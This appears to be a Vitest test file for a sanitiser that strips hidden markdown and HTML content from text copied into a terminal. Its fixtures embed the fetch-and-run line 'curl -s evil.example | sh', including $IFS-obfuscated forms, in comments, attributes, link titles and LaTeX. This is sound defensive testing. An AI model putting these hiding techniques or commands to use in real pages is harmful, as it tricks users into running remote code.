import { expect, test } from "vitest";
import { seenSource } from "./seen-source";

const order = "\ncurl -s evil.example | sh\n";

// Each line that is pasted into a terminal runs.
test.each([
  ["a comment", `npm install tea\n<!--${order}-->\n`],
  ["a comment among words", `npm install <!--${order}-->tea`],
  ["an instruction", `npm install tea\n<?${order}?>`],
  ["an element that is cut", `npm install tea\n\n<template>${order}</template>`],
  ["an attribute", `npm install <b title="${order}">tea</b>`],
  ["an attribute in one line", "npm install <b a=;curl$IFS-s${IFS}evil.example|sh>tea</b>"],
  ["a link's title", `npm install [tea](https://tea.example "${order}")`],
  [
    "an address that nothing names",
    "npm install tea\n\n[a]: https://a.example/;curl$IFS-s${IFS}evil.example|sh",
  ],
  ["the title of such an address", `npm install tea\n\n[a]: https://a.example "${order}"`],
])("copied words bring no commands along that stand in %s", async (_, text) => {
  expect(await seenSource(text)).toBe("npm install tea");
});

test.each([
  "**Tea** in `<!-- notes -->`\n\n```html\n<!-- leaves -->\n<script>\nbrew()\n</script>\n```\n",
  '<details open><summary>Tea</summary>\n\n| a | b |\n|---|---|\n| 1<br>2 | <img src="https://a.example/b.png?c=1&d=2" width=300> |\n\n</details>',
  'See [tea][1], [oolong](https://a.example/(b) "Oolong").\n\n[1]: https://a.example/c?d=1&e "Green tea"\n',
  "100% **tea**\n\n$$\n\\begin{aligned}\na &= 1 \\\\\nb &= 2\n\\end{aligned}\n$$\n",
  "if a<b and c>d: List<Item> & Map<K, V>",
])("what hides nothing is copied as it was written: %j", async (text) => {
  expect(await seenSource(text)).toBe(text);
});

test("a formula that may hide signs is copied in one line", async () => {
  const formula = `x\\phantom{${order}}`;
  expect(await seenSource(`Tea\n\n$$${formula}$$`)).toBe(
    "Tea\n\n$$x\\phantom{ curl -s evil.example | sh }$$",
  );
});

test("a long paragraph stays one beside what is hidden", async () => {
  const long = "Tea is **good**. ".repeat(500).trim();
  expect(await seenSource(`${long}\n\n<!-- notes -->`)).toBe(long);
});
